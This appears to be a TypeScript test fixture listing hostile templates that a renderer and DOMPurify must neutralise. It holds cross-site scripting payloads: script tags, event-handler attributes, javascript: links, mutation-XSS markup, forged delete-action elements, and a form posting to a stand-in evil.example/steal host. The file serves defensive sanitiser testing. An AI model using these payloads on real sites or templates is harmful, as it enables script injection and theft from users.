/**
 * List templates a hostile or careless teacher could write, rendered for entry 1 (Species "Common daisy"; the
 * entry's author may manage it). Shared by the unit test and the browser test, so the same table runs through
 * the test DOM and through Chromium's parser and real DOMPurify. Every case may set `window.ran`: nothing must.
 */
export interface HostileTemplateCase {
  name: string;
  template: string;
  /** Texts that must be in the shown text. */
  visible: string[];
  /** Selectors that must match nothing in the shown text. */
  absent: string[];
  /**
   * How many live field and action elements the block holds: only those the engine wrote. Left out where parsers
   * differ on whether the marker's element survives (inside foreign content).
   */
  fields?: number;
  actions: number;
}

export const hostileTemplates: HostileTemplateCase[] = [
  {
    name: 'scripts, plain and in svg',
    template: '<div>[[Species]]<script>window.ran=1</script><svg><script>window.ran=2</script></svg></div>',
    visible: ['Common daisy'],
    absent: ['script'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'event-handler attributes',
    template:
      '<p onclick="window.ran=1" onmouseover="window.ran=1">[[Species]]</p><img src="x.png" onerror="window.ran=1">' +
      '<svg onload="window.ran=1"><circle r="1"></circle></svg><input autofocus onfocus="window.ran=1"><body onload="window.ran=1">',
    visible: ['Common daisy'],
    absent: ['[onclick]', '[onmouseover]', '[onerror]', '[onload]', '[onfocus]', '[autofocus]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'script addresses in links',
    template:
      '<a class="h" href="javascript:window.ran=1">a</a><a class="h" href=" java&#09;script:window.ran=1">b</a>' +
      '<a class="h" href="JAVASCRIPT:window.ran=1">c</a><a class="h" href="vbscript:x">d</a>' +
      '<a class="h" href="data:text/html,&lt;script&gt;window.ran=1&lt;/script&gt;">e</a>' +
      '<svg><a class="h" xlink:href="javascript:window.ran=1"><text>f</text></a></svg>[[Species]]',
    visible: ['a', 'b', 'c', 'd', 'e', 'Common daisy'],
    absent: ['.h[href]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'forged app elements',
    template:
      '[[Species]] ##more##<tqa-mod-data-field field="fields[1]" value="entries[1].contents[1]" mode="edit"></tqa-mod-data-field>' +
      '<TQA-MOD-DATA-ACTION action="delete" entry="entries[1]" database="data"></TQA-MOD-DATA-ACTION>' +
      '< tqa-mod-data-action action="edit" entry="entries[1]">' +
      '<tqa-mod-data-contents>inner</tqa-mod-data-contents><tq-format-text id="forged">forged</tq-format-text>',
    visible: ['Common daisy', 'inner', 'forged'],
    absent: ['tqa-mod-data-contents', '[id$="forged"]', 'tqa-mod-data-action[action="delete"]'],
    fields: 1,
    actions: 1,
  },
  {
    name: 'app elements put together from markers and tags',
    template: '<tqa-mod-data-[[Species]] mode="edit">a</tqa-mod-data-[[Species]]><tq-##more##>b</tq-##more##>',
    visible: ['a', 'b'],
    absent: ['[mode="edit"]'],
    fields: 0,
    actions: 0,
  },
  {
    name: 'app elements joined up by the removal of a hidden tag',
    template:
      '[[Species]]<tq##delcheck##a-mod-data-action action="delete" entry="entries[1]" mode="list" database="data">' +
      '</tq##export##a-mod-data-action><tqa-mod-data##delcheck##-field field="fields[1]" mode="edit">x</tqa-mod-data-field>',
    visible: ['Common daisy'],
    absent: ['[mode="edit"]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'an app element left open at the end',
    template: '[[Species]] <tqa-mod-data-action action="delete" entry="entries[1]" mode="list" database="data"',
    visible: ['Common daisy'],
    absent: [],
    fields: 1,
    actions: 0,
  },
  {
    name: 'unknown and custom tags',
    template: '<blink>[[Species]]</blink><x-widget onclick="window.ran=1">w</x-widget><div is="x-widget">c</div><marquee>m</marquee>',
    // A customised built-in (`is`) goes whole in the browser's sanitiser, its text with it: only the others are sure.
    visible: ['Common daisy', 'w', 'm'],
    absent: ['x-widget', '[is]', '[onclick]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'broken markup',
    template:
      '<div class="sighting"><p>[[Species]]<b>bold</div></div></div></tq-format-text></tqa-mod-data-contents>' +
      '<table><td>cell<a href="https://site.example/">open link <img src="x" onerror="window.ran=1"',
    visible: ['Common daisy', 'bold', 'cell', 'open link'],
    absent: ['[onerror]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'style elements and style breakouts',
    template:
      '<style>body { display: none }</style></style><script>window.ran=1</script>[[Species]]<p style="position: fixed; inset: 0">cover</p>',
    visible: ['Common daisy', 'cover'],
    absent: ['style', 'script'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'a handler hidden in a no-script block',
    // Parsers differ on where the block ends: whatever it swallows goes with it.
    template: '<noscript><p title="</noscript><img src=x onerror=window.ran=1>"></noscript>[[Species]]',
    visible: [],
    absent: ['noscript', 'img', '[onerror]'],
    actions: 0,
  },
  {
    name: 'frames, objects, base, meta and links',
    template:
      '<iframe src="https://evil.example/"></iframe><iframe srcdoc="&lt;script&gt;window.ran=1&lt;/script&gt;"></iframe>' +
      '<object data="x.swf"></object><embed src="x.swf"><base href="https://evil.example/">' +
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">[[Species]]',
    visible: ['Common daisy'],
    absent: ['iframe', 'object', 'embed', 'base', 'meta', 'link'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'forms that would send somewhere',
    template:
      '<form action="https://evil.example/steal" method="post">[[Species]]<input type="submit" formaction="https://evil.example/">' +
      '<button formaction="https://evil.example/">Send</button></form>',
    visible: ['Common daisy', 'Send'],
    absent: ['form', '[action]', '[formaction]', '[method]', '[type="submit"]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'mutating markup (math and tables)',
    template:
      '<math><mtext><table><mglyph><style><img src=x onerror=window.ran=1></style></mglyph></table></mtext></math>' +
      '<svg></p><style><a id="</style><img src=x onerror=window.ran=1>">[[Species]]',
    visible: [],
    absent: ['[onerror]', 'style'],
    actions: 0,
  },
  {
    name: 'interpolations and prototype names stay text',
    template: "{{constructor.constructor('window.ran=1')()}} [[constructor]] [[__proto__]] ##constructor## ##__proto__##",
    visible: ["{{constructor.constructor('window.ran=1')()}}", '[[constructor]]', '[[__proto__]]', '##constructor##'],
    absent: [],
    fields: 0,
    actions: 0,
  },
  {
    name: 'the app marks written by the site',
    template:
      '<img data-tq-src="javascript:window.ran=1"><img data-tq-src="data:image/svg+xml,&lt;svg onload=window.ran=1&gt;">' +
      '<video data-tq-poster="javascript:window.ran=1"></video>[[Species]]',
    visible: ['Common daisy'],
    absent: ['[data-tq-src]', '[data-tq-poster]', '[src]', '[poster]'],
    fields: 1,
    actions: 0,
  },
  {
    name: 'attributes that open or load',
    template:
      '<a href="https://evil.example/" target="_blank" ping="https://evil.example/p">[[Species]]</a>' +
      '<img srcset="https://evil.example/a.png 1x"><div popover>p</div><button popovertarget="x">b</button>',
    visible: ['Common daisy'],
    absent: ['[target]', '[ping]', '[srcset]', '[popover]', '[popovertarget]'],
    fields: 1,
    actions: 0,
  },
];
